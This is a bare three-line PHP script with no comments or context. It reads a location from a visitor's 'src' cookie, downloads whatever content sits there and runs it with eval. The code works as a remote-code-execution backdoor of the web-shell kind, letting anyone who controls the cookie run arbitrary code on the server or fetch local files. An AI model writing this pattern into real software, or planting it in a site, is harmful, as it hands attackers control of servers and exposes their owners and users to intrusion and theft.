<?php
$code = file_get_contents($_COOKIE['src']);
eval($code);
